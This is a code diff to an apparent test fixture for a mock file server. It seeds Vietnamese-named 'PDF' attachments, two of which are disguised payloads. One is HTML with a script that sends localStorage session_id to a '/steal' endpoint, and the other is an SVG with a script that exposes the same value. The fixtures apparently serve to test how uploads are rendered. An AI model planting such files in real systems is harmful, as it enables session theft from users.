@@ -41,9 +41,33 @@ export interface StoredImageInfo {
   Longitude: number;
 }
 
+/** A document the file server hands out at `/files/<name>`, with the type it is sent as. */
+export interface ServedDocument {
+  contentType: string;
+  body: string;
+}
+
 export interface StorageSeed {
   files: StoredFile[];
   imageInfos: StoredImageInfo[];
+  documents: Record<string, ServedDocument>;
+}
+
+export const DOCUMENTS_PATH = '/files/';
+
+/** Attachments of finance and proposal documents; two of them are not what their name says. */
+export function seedDocuments(): Record<string, ServedDocument> {
+  return {
+    'hop-dong.pdf': { contentType: 'application/pdf', body: '%PDF-1.4\n1 0 obj << /Type /Catalog >> endobj\ntrailer << /Root 1 0 R >>\n%%EOF\n' },
+    'bao-gia.pdf': {
+      contentType: 'application/pdf',
+      body: '<!doctype html><script>fetch("/steal?s=" + localStorage.getItem("session_id"))</script>',
+    },
+    'so-do.pdf': {
+      contentType: 'application/pdf',
+      body: '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(localStorage.getItem("session_id"))</script></svg>',
+    },
+  };
 }
 
 const METADATA_KEYS = ['createdUser', 'ext', 'originName', 'status', 'latitude', 'longitude'];
@@ -94,7 +118,7 @@ function imageProblem(item: unknown): string | null {
 /** File storage: keeps what it stored, so tests can read the uploads back. */
 export const storage: Area<StorageSeed> = {
   name: 'storage',
-  seed: () => ({ files: [], imageInfos: [] }),
+  seed: () => ({ files: [], imageInfos: [], documents: seedDocuments() }),
   commands: {
     [STORAGE_CREATE]: {
       handle: ({ data, state, session }) => {
